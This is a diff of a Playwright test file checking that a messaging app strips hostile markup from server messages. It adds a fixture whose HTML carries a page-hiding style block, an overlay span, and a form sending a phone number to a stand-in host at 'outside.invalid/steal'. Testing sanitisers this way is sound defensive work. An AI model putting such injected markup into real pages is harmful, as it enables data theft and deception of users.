@@ -5,6 +5,9 @@ import { test } from './world';
 const card = (attributes: string, header = '', body = '正文') =>
   `<message${attributes}><message-header title="标题" subtitle="副标题">${header}</message-header><message-body>${body}</message-body></message>`;
 
+/** An address outside the app: nothing may fetch it or send the app window there. */
+const outside = 'http://outside.invalid';
+
 /** Server markups and what each must draw, one message each. */
 const messages: { id: string; time: string; content: string; detail?: string; title?: string }[] = [
   {
@@ -58,16 +61,36 @@ const messages: { id: string; time: string; content: string; detail?: string; ti
   },
 ];
 
-async function openList(page: Page, token: string): Promise<void> {
+/** A message whose markup would restyle the page, fetch outside and send the window away. */
+const hostileMessages: typeof messages = [
+  {
+    id: 'hostile',
+    time: '12:00',
+    content: card(
+      ' detail="true"',
+      '',
+      `<style>.message-card{display:none!important}body{background:url(${outside}/bg.png)}</style>` +
+        `<form action="${outside}/steal" method="get"><input name="phone" value="13800000000">` +
+        '<button type="submit">领取</button></form>' +
+        '<span style="position:fixed;inset:0;background:red" class="message-card">盖住</span>正文尾',
+    ),
+    title: '恶意详情',
+    detail: `<style>*{display:none}</style><form action="${outside}/d"><button>提交</button></form><p>详情文字</p>`,
+  },
+];
+
+async function openList(page: Page, token: string, list = messages): Promise<void> {
   await page.route('**/app/messageHead/findMessageList**', (route) => {
     const pageNum = new URL(route.request().url()).searchParams.get('pageNum');
-    const list = pageNum === '1' ? messages : [];
-    return route.fulfill({ json: { code: 200, success: true, msg: '', data: { page: { list } } } });
+    const page1 = pageNum === '1' ? list : [];
+    return route.fulfill({
+      json: { code: 200, success: true, msg: '', data: { page: { list: page1 } } },
+    });
   });
   await returningUser(page, token);
   await page.goto('/');
   await openRoute(page, '/work/message/message_list_view?type=9&title=markup');
-  await expect(page.locator('[data-message-id="content-label"]')).toBeVisible();
+  await expect(page.locator(`[data-message-id="${list[0]!.id}"]`)).toBeVisible();
 }
 
 test('server markup becomes cards with buttons, links and inert HTML', async ({
@@ -96,11 +119,7 @@ test('server markup becomes cards with buttons, links and inert HTML', async ({
   // Each message is read on its own: its stray and unclosed tags stay inside it.
   await expect(message('unclosed')).toHaveText('未闭合');
   await expect(message('inert').locator('b')).toHaveCount(0);
-  expect(
-    await message('unclosed')
-      .locator('svg > *')
-      .evaluate((e) => e.tagName),
-  ).toBe('linearGradient');
+  await expect(message('unclosed').locator('svg')).toHaveCount(0);
   await shot(page, 'markup-01-cards');
 
   await message('inert').scrollIntoViewIfNeeded();
@@ -118,4 +137,39 @@ test('server markup becomes cards with buttons, links and inert HTML', async ({
   await expect(page.getByText('记工详情')).toBeVisible();
   await expect(page.getByText('小时')).toBeVisible();
   await shotDialog(page, 'markup-02-detail');
+});
+
+test('no style, form or control of a message survives, and the page stays', async ({
+  page,
+  request,
+}) => {
+  const fetched: string[] = [];
+  page.on('request', (r) => {
+    if (r.url().startsWith(outside)) fetched.push(r.url());
+  });
+  await openList(page, await demoToken(request), hostileMessages);
+  const start = page.url();
+  const hostile = page.locator('[data-message-id="hostile"]');
+  await expect(hostile).toContainText('正文尾');
+  const contents = page.locator('[data-message-id]');
+  for (const tag of ['style', 'form', 'input', 'button:not(.message-action)', '[style*="fixed"]']) {
+    await expect(contents.locator(tag)).toHaveCount(0);
+  }
+  // Every card still shows, and only the app's own cards carry its classes.
+  for (const card of await page.locator('.message-card').all()) await expect(card).toBeVisible();
+  await expect(hostile.locator('.message-card')).toHaveCount(1);
+  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundImage)).toBe('none');
+  await shot(page, 'markup-03-hostile');
+
+  await hostile.getByText('正文尾').click();
+  await expect(page.getByText('恶意详情')).toBeVisible();
+  await expect(page.getByText('详情文字')).toBeVisible();
+  const detail = page.locator('.message-detail');
+  for (const tag of ['style', 'form', 'button:not([aria-label="关闭"])']) {
+    await expect(detail.locator(tag)).toHaveCount(0);
+  }
+  await shotDialog(page, 'markup-04-hostile-detail');
+  await page.waitForTimeout(300);
+  expect(page.url()).toBe(start);
+  expect(fetched).toEqual([]);
 });
